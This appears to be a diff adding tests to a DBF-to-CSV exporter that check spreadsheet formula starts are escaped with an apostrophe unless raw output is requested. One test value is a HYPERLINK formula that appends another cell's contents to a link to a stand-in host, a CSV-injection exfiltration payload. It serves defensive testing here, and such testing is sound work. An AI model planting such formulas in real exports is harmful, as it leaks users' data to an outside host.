@@ -37,6 +37,22 @@ AWKWARD_RECORDS = [
 ]
 
 
+# Values a spreadsheet would run as formulas, beside near misses it shows as text.
+FORMULA_CELLS = [
+    # stored, as the CSV line holds it by default
+    (b'=HYPERLINK("http://x/?"&F2,"y")', b'"\'=HYPERLINK(""http://x/?""&F2,""y"")"'),
+    (b"+1", b"'+1"),
+    (b"-2+3", b"'-2+3"),
+    (b"@SUM(A1:A9)", b"'@SUM(A1:A9)"),
+    (b"\tx", b"'\tx"),
+    (b"\rx", b"\"'\rx\""),
+    (b"=a,b", b"\"'=a,b\""),
+    (b" =1", b" =1"),
+    (b"a=1", b"a=1"),
+    (b"", b""),
+]
+
+
 def dbfread_rows(path):
     """(live, deleted) rows of the seven values, decoded as Latin-1, as dbfread reads them."""
     table = dbfread.DBF(path, encoding="latin-1", char_decode_errors="strict")
@@ -125,6 +141,38 @@ class AgainstDbfread(ExportFolder):
         self.assertEqual(result.returncode, 2)
         one_failure_line(self, result, out)
         self.assertEqual(read(out), self.export())
+
+
+class FormulaCells(ExportFolder):
+    def test_formula_starts_are_guarded_unless_raw(self):
+        # The browser text in the last field, a formula start in every other field once.
+        records = [visit(b"h", browser=stored) for stored, _ in FORMULA_CELLS]
+        records.append((b" ", [b"=1", b"+2", b"-3", b"@4", b"=5", b"+6", b"-7"]))
+        write(self.path, visitor_file(records))
+        lines = self.export().split(b"\r\n")[1:-1]
+        raw = self.export("--raw-cells")
+        for (stored, guarded), line in zip(FORMULA_CELLS, lines):
+            with self.subTest(stored=stored):
+                self.assertTrue(line.endswith(b"," + guarded), line)
+        self.assertEqual(lines[-1], b"%d,false,'=1,'+2,'-3,'@4,'=5,'+6,'-7" % len(records))
+        # Raw cells hold the stored values, as dbfread reads them.
+        header, rows = csv_rows(raw.decode())
+        self.assertEqual([r[2:] for r in rows], dbfread_rows(self.path)[0])
+        # JSON Lines are the same either way.
+        self.assertEqual([json.loads(line)["BROWSER"] for line in
+                          self.export("--format", "jsonl").splitlines()[:-1]],
+                         [stored.decode("latin-1") for stored, _ in FORMULA_CELLS])
+
+    def test_raw_cells_import_into_sqlite_as_stored(self):
+        write(self.path, visitor_file([visit(b"=1+1", address=b"-"), visit(b"@x")]))
+        csv_path = os.path.join(self.folder, "visits.csv")
+        write(csv_path, self.export("--raw-cells"))
+        database = os.path.join(self.folder, "visits.db")
+        result = run(["sqlite3", database, ".import --csv %s visits" % csv_path])
+        self.assertEqual(result.returncode, 0, result.stderr)
+        with sqlite3.connect(database) as connection:
+            rows = list(connection.execute("SELECT HOST, ADDRESS FROM visits"))
+        self.assertEqual(rows, [("=1+1", "-"), ("@x", "10.0.0.1")])
 
 
 class DateRange(ExportFolder):
